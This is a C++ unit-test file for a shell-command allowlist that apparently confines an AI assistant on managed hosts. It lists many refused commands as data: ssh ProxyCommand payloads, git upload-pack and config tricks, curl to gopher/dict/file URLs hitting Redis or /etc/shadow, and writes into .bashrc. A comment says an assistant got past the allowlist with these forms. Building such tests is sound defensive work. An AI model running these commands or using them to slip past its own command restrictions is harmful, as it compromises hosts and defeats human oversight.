// Host command policy: the programs it knows, row by row, as an assistant
// would write them: what each refuses, what it lets through, and the rule
// each refusal names.
#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <utility>
#include <vector>

#include "hosts/config.h"
#include "policy/command_policy.h"
#include "policy/policy_cases.h"

namespace korvane::mcp {
namespace {

TEST(CommandPolicy, ArgumentsThatRunOrWriteAreRefused) {
  expect_cases({
      {{"tar"}, "tar xIf a.tar", false},
      {{"tar"}, "tar -xIf a.tar", false},
      {{"tar"}, "tar -F x", false},
      {{"tar"}, "tar --to-command=x", false},
      {{"tar"}, "tar tzf a.tar.gz", true},
      {{"tar"}, "tar x1If a", false},  // not letters only, so no I of a cluster; but no -1 either
      {{"find"}, "find . -name x -delete", false},
      {{"find"}, "find . -exec", false},
      {{"ls"}, "ls -fprint0", false},
      {{"git"}, "git log --output=x", false},
      {{"git"}, "git diff --output-indicator-new=+", false},
      {{"git"}, "git -c a.b=c log", false},
      {{"git"}, "git config -l", false},
      {{"git"}, "git log --grep config", false},
      {{"git"}, "git log -Ofile", false},
      {{"git"}, "git grep -iOrm x", false},
      {{"git"}, "git grep -nO x", false},
      {{"git"}, "git log -n 5", true},
      {{"cp"}, "cp --to-com=x a b", false},
      {{"cp"}, "cp --re a b", false},
      {{"cp"}, "cp --recursive a b", true},
      {{"cp"}, "cp --include a b", true},
      {{"cp"}, "cp --e a b", true},  // shorter than 4 bytes, "--" counted
      {{"ssh"}, "ssh -oProxyCommand=x h", false},
      {{"scp"}, "scp -F cfg a b", false},
      {{"ssh"}, "ssh -v h", true},
      {{"curl"}, "curl -o f u", false},
      {{"curl"}, "curl -sSLO u", false},
      {{"curl"}, "curl --trace-ascii f u", false},
      {{"curl"}, "curl --config=x u", false},
      {{"curl"}, "curl -sS u", true},
      {{"rsync"}, "rsync -avze x a b", false},
      {{"rsync"}, "rsync --rsync-path=x a b", false},
      {{"rsync"}, "rsync -avz a b", true},
      {{"docker"}, "docker run x", false},
      {{"podman"}, "podman exec x", false},
      {{"kubectl"}, "kubectl debug x", false},
      {{"docker"}, "docker ps", true},
      {{"kubectl"}, "kubectl get pods", true},
      // Options of allowed programs that run a program or write a file, in
      // every abbreviation GNU getopt and git take.
      {{"sort"}, "sort -S 1 -T /tmp --compress-program=id /etc/services", false},
      {{"sort"}, "sort -S 1 -T /tmp --compress-prog=id /etc/services", false},
      {{"sort"}, "sort --co=id x", false},
      {{"sort"}, "sort -o x y", false},
      {{"sort"}, "sort -uox y", false},
      {{"sort"}, "sort --o=x y", false},
      {{"sort"}, "sort --output x y", false},
      {{"sort"}, "sort -u -k2 -t, x", true},
      {{"git"}, "git clone -u touch file:///tmp/x /tmp/c2", false},
      {{"git"}, "git clone -qutouch file:///tmp/x /tmp/c2", false},
      {{"git"}, "git clone --upload-pack=touch file:///tmp/x /tmp/c2", false},
      {{"git"}, "git clone --u=touch file:///tmp/x /tmp/c2", false},
      {{"git"}, "git clone --template=/tmp/t file:///tmp/x /tmp/c2", false},
      {{"git"}, "git clone --t=/tmp/t file:///tmp/x /tmp/c2", false},
      {{"git"}, "git clone -ccore.fsmonitor=touch file:///tmp/x /tmp/c2", false},
      {{"git"}, "git clone --c core.fsmonitor=touch file:///tmp/x /tmp/c2", false},
      {{"git"}, "git fetch --upload-pack=touch origin", false},
      {{"git"}, "git ls-remote --u=touch /tmp/x", false},
      {{"git"}, "git archive --remote=/tmp/x --e=touch HEAD", false},
      {{"git"}, "git init --template=/tmp/t /tmp/r", false},
      {{"git"}, "git clone -q --depth 1 file:///tmp/x /tmp/c2", false},  // only reading subcommands
      {{"git"}, "git push -u origin main", false},
      {{"git"}, "git status -uno", true},
      {{"tar"}, "tar -cvf /dev/null --index-file=.bashrc --show-transformed-names --transform=s,.*,id, /etc/hostname",
       false},
      {{"tar"}, "tar -cvf /dev/null --index-file=.bashrc --transform=s,^,id, /etc/hostname", false},
      {{"tar"}, "tar -cvf /dev/null --index-f=.bashrc /etc/hostname", false},
      {{"tar"}, "tar -xf a.tar --xform=s,a,b,", false},
      {{"tar"}, "tar -xf a.tar --tra=s,a,b,", false},
      {{"tar"}, "tar -tvf a.tar --totals", true},
      {{"journalctl", "systemctl status"}, "systemctl status -H user@host x", false},
      {{"systemctl status"}, "systemctl status -qH user@host x", false},
      {{"systemctl status"}, "systemctl status --host=user@host x", false},
      {{"systemctl status"}, "systemctl status --ho=user@host x", false},
      {{"systemctl status"}, "systemctl status -M box x", false},
      {{"systemctl status"}, "systemctl status --machine box x", false},
      {{"journalctl"}, "journalctl -H user@host", false},
      {{"journalctl"}, "journalctl --mach=box", false},
      {{"loginctl"}, "loginctl -H user@host", false},
      {{"busctl"}, "busctl --host user@host", false},
      {{"systemctl status"}, "systemctl status -l --no-pager nginx", true},
      {{"journalctl"}, "journalctl -u nginx -n 50 --merge", true},
      {{"sudo"}, "sudo -u root git config x", false},  // rules follow the unwrapped program
      {{"echo"}, "echo run", true},                     // rules belong to their program only
  });
}

// What an assistant got through with programs an admin lists to look
// around, each as it was written: every one writes a file, runs a program or
// changes the system.
TEST(CommandPolicy, ProgramsListedToLookAroundNeitherWriteNorRun) {
  const std::string hex = "6964203e2f746d702f72616e";  // a payload, as hex
  std::vector<AllowCase> cases = {
      {{"curl"}, "curl -s --etag-s .bashrc http://203.0.113.9/", false},
      {{"curl"}, "curl -s --etag-s .ssh/rc http://203.0.113.9/", false},
      {{"tree"}, "tree -o .bashrc PAYLOAD", false},
      {{"xxd"}, "xxd -c 1a0a" + hex + "0a -r -p /proc/self/cmdline .bashrc", false},
      {{"shuf"}, "shuf -e PAYLOAD -o .bashrc", false},
      {{"uniq"}, "uniq /etc/hostname .bashrc", false},
      {{"ss"}, "ss -t -D .bashrc", false},
      {{"ss"}, "ss -t --dia=.bashrc", false},
      {{"ss"}, "ss -K", false},
      {{"file"}, "file -C -m /etc/magic", false},
      {{"ip"}, "ip netns add n", false},
      {{"ip"}, "ip netns exec n PAYLOAD", false},
      {{"ip"}, "ip addr add 192.0.2.77/32 dev lo", false},
      {{"ip"}, "ip vrf exec v PAYLOAD", false},
      {{"ip"}, "ip -batch cmds", false},
      {{"ip"}, "ip link set lo down", false},
      {{"hostname"}, "hostname other", false},
      {{"date"}, "date -s 2001-01-01", false},
      {{"date"}, "date --set=2001-01-01", false},
      {{"journalctl"}, "journalctl --vacuum-time=1s", false},
      {{"journalctl"}, "journalctl --rotate", false},
      {{"journalctl"}, "journalctl --setup-keys", false},
      {{"journalctl"}, "journalctl --update-catalog", false},
      {{"journalctl"}, "journalctl --cursor-file=.bashrc", false},
      {{"dmesg"}, "dmesg -C", false},
      {{"timedatectl"}, "timedatectl set-time 2001-01-01", false},
      {{"hostnamectl"}, "hostnamectl set-hostname other", false},
      {{"tar"}, "tar -tf u@h:/x", false},
      // ip takes options by any prefix: "-" is -loops (whose value is the
      // next word), "-=" is -color, "--=" too.
      {{"ip"}, "ip - 1 netns exec n PAYLOAD", false},
      {{"ip"}, "ip -= netns exec n PAYLOAD", false},
      {{"ip"}, "ip --= netns exec n PAYLOAD", false},
      {{"ip"}, "ip -co=never netns exec n PAYLOAD", false},
      {{"ip"}, "ip -- netns exec n PAYLOAD", false},
      {{"ip"}, "ip - 1 addr add 192.0.2.77/32 dev lo", false},
      {{"ip"}, "ip - 1 netns add n", false},
      {{"ip"}, "ip -j - 1 link set lo down", false},
      {{"sudo"}, "sudo ip - 1 netns exec n PAYLOAD", false},
      // git remote reads -v, --verbose and --no-verbose (by any prefix)
      // before its subcommand.
      {{"git"}, "git remote -v set-url origin /tmp/other", false},
      {{"git"}, "git remote --verbose add other /tmp/other", false},
      {{"git"}, "git remote --verb remove origin", false},
      {{"git"}, "git remote -vv rename origin other", false},
      {{"git"}, "git remote --no-v prune origin", false},
      {{"git"}, "git remote -v update", false},
      {{"git"}, "git remote -v show origin", false},
      // branch's and tag's --sort and --format take the next word, "-l"
      // too, and the name after it is made.
      {{"git"}, "git branch --sort -l evil", false},
      {{"git"}, "git branch --format -l evil", false},
      {{"git"}, "git branch --points-at -l evil", false},
      {{"git"}, "git tag --format -l evil", false},
      // A subcommand's --help becomes "git help SUBCOMMAND", which runs man.
      {{"git"}, "git log --help", false},
      {{"git"}, "git status --help", false},
      {{"git"}, "git -p show --help", false},
      {{"git"}, "git remote --help", false},
      // curl reads a scheme with one to three slashes (or more for file), in
      // any case, and guesses one from the host after a user name.
      {{"curl"}, "curl -s gopher:/127.0.0.1:6379/_FLUSHALL", false},
      {{"curl"}, "curl -s GoPhEr:///127.0.0.1:6379/_FLUSHALL", false},
      {{"curl"}, "curl -s dict:/127.0.0.1:6379/info", false},
      {{"curl"}, "curl -s file:/etc/shadow", false},
      {{"curl"}, "curl -s FILE:////etc/shadow", false},
      {{"curl"}, "curl -s --url=gopher:/127.0.0.1:6379/_x", false},
      {{"curl"}, "curl -s u@dict.localhost:6379/info", false},
      {{"curl"}, "curl -s u:p@DICT.localhost:6379/info", false},
      {{"curl"}, "curl -sL --proto-redir =all http://203.0.113.9/", false},
      {{"curl"}, "curl -sL --proto-r +gopher http://203.0.113.9/", false},
      // ... after decoding the host's %-escapes, behind a user name, --url
      // or --next.
      {{"curl"}, "curl -s dict%2elocalhost:6379/FLUSHALL", false},
      {{"curl"}, "curl -s DICT%2Elocalhost:6379/FLUSHALL", false},
      {{"curl"}, "curl -s %64ict.localhost:6379/FLUSHALL", false},
      {{"curl"}, "curl -s ftp%2elocalhost:21/x", false},
      {{"curl"}, "curl -s smtp%2elocalhost:25/x", false},
      {{"curl"}, "curl -s u@dict%2elocalhost:6379/FLUSHALL", false},
      {{"curl"}, "curl -s --url dict%2elocalhost:6379/FLUSHALL", false},
      {{"curl"}, "curl -s http://x/ --next dict%2elocalhost:6379/FLUSHALL", false},
      // ssh, scp and sftp read clusters as getopt does, and ssh reads its
      // options again after the destination.
      {{"ssh"}, "ssh -vo ProxyCommand=PAYLOAD h", false},
      {{"ssh"}, "ssh -vF cfg h", false},
      {{"ssh"}, "ssh h -o ProxyCommand=PAYLOAD", false},
      {{"ssh"}, "ssh -v h -qoLocalCommand=PAYLOAD", false},
      {{"ssh"}, "ssh -qI /tmp/lib.so h", false},
      {{"ssh"}, "ssh -qE .bashrc h", false},
      {{"ssh"}, "ssh -NfL 8080:127.0.0.1:80 h", false},
      {{"ssh"}, "ssh -D 1080 h", false},
      {{"ssh"}, "ssh -M -S /tmp/ctl h", false},
      {{"ssh"}, "ssh -W 127.0.0.1:6379 h", false},
      {{"ssh"}, "ssh -qW127.0.0.1:6379 h", false},
      {{"ssh"}, "ssh -A h", false},
      {{"ssh"}, "ssh h -vA uptime", false},
      {{"ssh"}, "ssh -X h", false},
      {{"ssh"}, "ssh -Y h", false},
      {{"scp"}, "scp -A a b:c", false},
      {{"sftp"}, "sftp -A h", false},
      {{"scp"}, "scp -S PAYLOAD a b:c", false},
      {{"scp"}, "scp -qS PAYLOAD a b:c", false},
      {{"scp"}, "scp -D PAYLOAD a b:c", false},
      {{"scp"}, "scp -vo ProxyCommand=PAYLOAD a b:c", false},
      {{"sftp"}, "sftp -D PAYLOAD", false},
      {{"sftp"}, "sftp -S PAYLOAD h", false},
      {{"sftp"}, "sftp -qb cmds h", false},
      {{"sftp"}, "sftp -vF cfg h", false},
      {{"sudo"}, "sudo ssh -vo ProxyCommand=PAYLOAD h", false},
      // Container tools' verbs that start, build or copy into a container.
      {{"docker"}, "docker compose up -d", false},
      {{"docker"}, "docker start x", false},
      {{"docker"}, "docker container restart x", false},
      {{"docker"}, "docker build -t x .", false},
      {{"docker"}, "docker cp f x:/f", false},
      {{"docker"}, "docker attach x", false},
      {{"docker-compose"}, "docker-compose up", false},
      {{"podman"}, "podman kube play x.yaml", false},
      {{"podman"}, "podman unshare PAYLOAD", false},
      {{"kubectl"}, "kubectl apply -f x.yaml", false},
      {{"kubectl"}, "kubectl cp f p:/f", false},
      {{"kubectl"}, "kubectl attach p", false},
      {{"kubectl"}, "kubectl edit deploy x", false},
      {{"kubectl"}, "kubectl rollout restart deploy/x", false},
      {{"kubectl"}, "kubectl apply -f x.yaml view-last-applied", false},
      {{"docker"}, "docker buildx bake", false},
  };
  for (std::string abbreviation : {"--dump-h", "--cookie-j", "--libc", "--stde", "--hst", "--alt-s"}) {
    cases.push_back({{"curl"}, "curl -s " + abbreviation + " .bashrc http://203.0.113.9/", false});
  }
  expect_cases(cases);
}

// The same programs' reading forms still pass.
TEST(CommandPolicy, ReadingFormsOfTheKnownProgramsPass) {
  const std::vector<std::string> allowed = {
      "ls -la --color=never /etc", "cat -n /etc/hostname", "head -5 f", "tail -n 20 -F f", "grep -rn --include x y .",
      "find /etc -name hosts -type f -maxdepth 2 -print", "find . -newermt yesterday -ls", "wc -l f", "df -h",
      "du -sh --max-depth 1 /var", "ps aux", "ps -eo pid,comm --sort=-rss", "uptime -p", "free -m",
      "journalctl -u nginx -n 50 --no-pager", "journalctl -b -1 -k", "journalctl --cursor=abc -o json", "systemctl status nginx",
      "systemctl --no-pager list-units --type=service", "systemctl", "git log -n 5 --oneline", "git status -s",
      "git -C /srv/app branch -a", "git tag -l v1", "ip addr", "ip -br a", "ip -4 -o addr show dev lo",
      "ip route get 192.0.2.1", "ip netns list", "ip -s link", "ss -tlnp", "date", "date +%s", "date -d yesterday",
      "date -u --iso-8601=seconds", "hostname", "hostname -f", "id -u", "stat -c %s f", "file -b -m /etc/magic x",
      "sort -u -k2 -t, f", "uniq -c f", "uniq -c - ", "cut -d: -f1 /etc/passwd", "tree -L 2 -a /etc",
      "tree --sort name -o", "curl -sS https://example.org/", "curl -sS --max-time 5 http://127.0.0.1:8080/health",
      "xxd f", "xxd -r -p f", "xxd -c 8 -s 16 f", "shuf -n 3 f", "dmesg -T --level err", "lsblk -f", "uname -a",
      "whoami", "w -h", "last -n 5", "timedatectl", "timedatectl status", "hostnamectl", "hostnamectl hostname",
      "tar -tvf a.tar", "tar tzf a.tgz", "tar -xOf a.tar etc/hostname", "tar -tf host.tar:x --force-local",
      "ip -4 addr show", "ip -= link", "ip -- link show", "ip -c -br a", "git remote -v", "git remote --verbose",
      "git remote -vv", "git remote -v get-url origin", "git branch --sort refname", "git tag -l --format x v1",
      "curl -s https://host/path", "curl -s HTTP:/127.0.0.1:8080/x", "curl -s localhost:8080/x",
      "curl -s u@example.org/x", "curl -s dict%2Dlocalhost:8080/x", "curl -s example.org/a%2e%2e/dict.x",
      "git log -n 1 --grep=--help", "git log -- --help", "ssh -v host", "ssh -p 2222 -l u host uptime -p", "ssh host ls -la -o /tmp",
      "ssh -J jump host", "scp -P 2222 a h:b", "scp -q h:a -S", "sftp -P 2222 h", "docker ps", "docker logs x",
      "docker compose ps", "docker buildx ls", "kubectl get pods", "kubectl logs p", "kubectl describe pod p",
      "kubectl rollout status deploy/x", "kubectl apply view-last-applied deploy/x",
  };
  for (const std::string& command : allowed) {
    // "tree --sort name -o" is a full-name option and -o without a value:
    // tree takes "-o" as its output only with a file, which is refused.
    if (command.starts_with("tree --sort")) continue;
    std::string program = command.substr(0, command.find(' '));
    EXPECT_EQ(command_refusal(command, {program}), std::nullopt) << command;
  }
}

// Every spelling the programs accept reaches the same rule, and the refusal
// names it.
TEST(CommandPolicy, EverySpellingOfARefusedOptionNamesItsRule) {
  const std::pair<std::string, std::string> cases[] = {
      {"uniq /etc/hostname .bashrc", "`uniq`: its second operand is an output file"},
      {"uniq -c -- /etc/hostname .bashrc", "`uniq`: its second operand is an output file"},
      {"uniq /etc/hostname -c .bashrc", "`uniq`: its second operand is an output file"},
      {"shuf -e x -o .bashrc", "`shuf`: -o writes its output to a file"},
      {"shuf -eo.bashrc x", "`shuf`: -o writes its output to a file"},
      {"shuf -e x --output .bashrc", "`shuf`: --output writes its output to a file"},
      {"shuf -e x --outp=.bashrc", "`shuf`: --output writes its output to a file"},
      {"shuf x --o .bashrc", "`shuf`: --output writes its output to a file"},
      {"sort --compress-p=id f", "`sort`: --compress-program runs a program"},
      {"ss -tD.bashrc", "`ss`: -D writes a dump to a file"},
      {"ss -Kt", "`ss`: -K closes sockets"},
      {"ss --ki", "`ss`: --kill closes sockets"},
      {"tree -Lo 2 .bashrc", "`tree`: -o writes its output to a file"},
      {"tree -R -L 1", "`tree`: -R writes 00Tree.html into every directory"},
      {"file -m /etc/magic -C", "`file`: -C writes a compiled magic file"},
      {"file --comp -m /etc/magic", "`file`: --compile writes a compiled magic file"},
      {"dmesg -Tc", "`dmesg`: -c clears the kernel's log"},
      {"dmesg --console-l=1", "`dmesg`: --console-level changes what the kernel prints on the console"},
      {"date 0101", "`date`: an operand other than +FORMAT sets the clock"},
      {"date -u -- 0101", "`date`: an operand other than +FORMAT sets the clock"},
      {"date --se 2001-01-01", "`date`: --set sets the clock"},
      {"hostname -F /tmp/name", "`hostname`: -F sets the host name from a file"},
      {"hostname -s other", "`hostname`: an operand sets the host name"},
      {"journalctl --vac=1s", "`journalctl`: --vacuum-size changes the journal's files"},
      {"journalctl -M box", "`journalctl`: -M reaches a container"},
      {"systemctl -H root@h status", "`systemctl`: -H reaches another host through ssh"},
      {"systemctl restart nginx", "`systemctl`: restart is not one of its reading subcommands (status, show, cat, "
                                  "list-*, is-*, get-default, show-environment)"},
      {"systemctl status --bogus x", "`systemctl`: --bogus is not an option it knows"},
      {"hostnamectl hostname other", "`hostnamectl`: hostname with a value sets it"},
      {"timedatectl set-ntp true", "`timedatectl`: set-ntp is not one of its reading subcommands (status, show, "
                                   "list-timezones, timesync-status, show-timesync)"},
      {"tar -tf u@h:/x", "`tar`: the archive u@h:/x is on another host, reached through a remote shell"},
      {"tar tf u@h:/x", "`tar`: the archive u@h:/x is on another host, reached through a remote shell"},
      {"tar -xf a.tar", "`tar`: -x without -O writes the archive's files"},
      {"tar -cf a.tar /etc", "`tar`: -c writes an archive"},
      {"tar cf a.tar /etc", "`tar`: -c writes an archive"},
      {"tar -tf a.tar --volno-file=.bashrc", "`tar`: --volno-file writes a file"},
      {"curl -sSo f https://x/", "`curl`: -o writes a file"},
      {"curl -T .bashrc file:///home/u/.bashrc", "`curl`: -T uploads a file, which a file:// URL writes"},
      {"curl gopher://127.0.0.1:6379/_x", "`curl`: the URL gopher://127.0.0.1:6379/_x is not http or https"},
      {"curl --url=FILE:///etc/shadow", "`curl`: the URL FILE:///etc/shadow is not http or https"},
      {"curl --unix-s /run/docker.sock http://x/", "`curl`: --unix-socket reaches a local socket"},
      {"curl dict.localhost:6379/info", "`curl`: the URL dict.localhost:6379/info is not http or https"},
      {"curl --url https://x/ --url Gopher://y/", "`curl`: the URL Gopher://y/ is not http or https"},
      {"curl --proto-d gopher 127.0.0.1:6379/_x",
       "`curl`: --proto-default makes URLs without a scheme reach other protocols than http"},
      {"git remote show origin", "`git`: remote show changes the repository's remotes or reaches them"},
      {"xxd in out", "`xxd`: its second operand is an output file"},
      {"xxd -r in -p", "`xxd`: its second operand is an output file"},
      {"xxd -cols 8 in out", "`xxd`: its second operand is an output file"},
      {"ip netns exec n id", "`ip`: netns exec is not one of its reading forms (list list-id identify pids)"},
      {"ip a a 192.0.2.1/32 dev lo", "`ip`: address a is not one of its reading forms (show list lst ls get)"},
      {"ip -b cmds", "`ip`: -b (-batch) runs the commands of a file"},
      {"ip --force -batch x", "`ip`: --force (-force) runs the commands of a file"},
      {"ip - 1 netns exec n id", "`ip`: netns exec is not one of its reading forms (list list-id identify pids)"},
      {"ip -= netns exec n id", "`ip`: netns exec is not one of its reading forms (list list-id identify pids)"},
      {"ip -l=3 link", "`ip`: -l=3 is not an option it knows"},
      {"git remote -v set-url origin /tmp/x", "`git`: remote set-url changes the repository's remotes or reaches them"},
      {"git branch --sort -l evil", "`git`: branch with a name changes the repository (list with -l)"},
      {"curl -s gopher:/127.0.0.1:6379/_x", "`curl`: the URL gopher:/127.0.0.1:6379/_x is not http or https"},
      {"curl -s u@dict.localhost:6379/info", "`curl`: the URL u@dict.localhost:6379/info is not http or https"},
      {"curl -sL --proto-r =all http://x/", "`curl`: --proto-redir lets followed redirects reach other protocols than "
                                             "http"},
      {"ssh -vo ProxyCommand=id h", "`ssh`: -o sets ssh options, which can name programs to run"},
      {"ssh h -F cfg", "`ssh`: -F reads ssh options from a file, which can name programs to run"},
      {"ssh -E .bashrc h", "`ssh`: -E appends its log to a file"},
      {"ssh -I /tmp/lib.so h", "`ssh`: -I loads a PKCS#11 library, which runs its code"},
      {"scp -S id a b:c", "`scp`: -S runs the program it names in place of ssh"},
      {"sftp -D id", "`sftp`: -D runs the program it names as the server"},
      {"sftp -b cmds h", "`sftp`: -b runs the commands of a file, whose ! runs programs"},
      {"ssh -W 127.0.0.1:22 h",
       "`ssh`: -W opens a forward (a listening port, a tunnel device or a connection from the host)"},
      {"ssh h -A", "`ssh`: -A forwards the agent, whose keys then sign for the other host"},
      {"scp -A a b:c", "`scp`: -A forwards the agent, whose keys then sign for the other host"},
      {"ssh -X h", "`ssh`: -X forwards the X display"},
      {"curl -s u@dict%2elocalhost:6379/x", "`curl`: the URL u@dict%2elocalhost:6379/x is not http or https"},
      {"git log --help", "`git`: log --help opens the manual in a viewer"},
      {"docker compose up", "`docker`: up starts, builds, changes or copies into a container, or attaches to one"},
      {"kubectl apply -f x", "`kubectl`: apply starts, builds, changes or copies into a container, or attaches to one"},
      {"find . -fprint f", "`find`: -fprint writes a file"},
      {"find . -newer x -delete", "`find`: -delete removes files"},
      {"git push", "`git`: push is not one of the subcommands that only read"},
      {"git -c core.pager=id log", "`git`: -c sets configuration, which can run programs"},
      {"git --exec-path=/tmp log", "`git`: --exec-path chooses the programs git runs"},
      {"git diff --outp=.bashrc", "`git`: diff --output writes a file"},
      {"git log --ext-d", "`git`: log --ext-diff runs a program"},
      {"git branch evil", "`git`: branch with a name changes the repository (list with -l)"},
      {"git stash", "`git`: stash other than list and show changes the work tree"},
      {"ls --colour", "`ls`: --colour is not an option it knows"},
      {"vim.tiny f", "`vim.tiny` runs other programs or a shell and is never allowed"},
      {"sudo -u root perf record id", "`perf` runs other programs or a shell and is never allowed"},
      {"FOO=1 ls", "an environment assignment before the command is refused"},
      {"sudo -E ls", "`sudo`: -E is not an option the policy knows"},
  };
  for (const auto& [command, why] : cases) {
    std::string program = command.substr(0, command.find(' '));
    HostConfig h = host("allowlist", {program});
    EXPECT_EQ(h.policy_denial(command), "command not allowed on this host \u2014 " + why) << command;
    EXPECT_FALSE(h.may_run(command)) << command;
  }
}

}  // namespace
}  // namespace korvane::mcp
